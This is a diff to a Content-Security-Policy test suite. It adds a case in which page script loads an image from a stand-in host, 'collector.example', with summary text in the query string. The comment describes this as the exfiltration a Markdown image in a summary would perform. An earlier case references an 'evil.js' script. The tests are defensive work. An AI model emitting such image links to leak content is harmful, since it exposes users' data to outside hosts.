@@ -146,6 +146,20 @@ describe("the module's Content-Security-Policy", () => {
         }, `${target}/media/evil.js`),
     ],
     [
+      "a picture from a host that is not one of the module's picture hosts",
+      "img-src",
+      // What a summary's Markdown image would fetch, with the summary's text in its address.
+      (f) =>
+        f.evaluate(() => {
+          const img = new Image();
+          img.onload = () => {
+            (window as unknown as { injectedRan: boolean }).injectedRan = true;
+          };
+          img.src = "https://collector.example/p.gif?q=summary";
+          document.body.append(img);
+        }),
+    ],
+    [
       "a request to a host that is not an API host",
       "connect-src",
       (f, target) =>
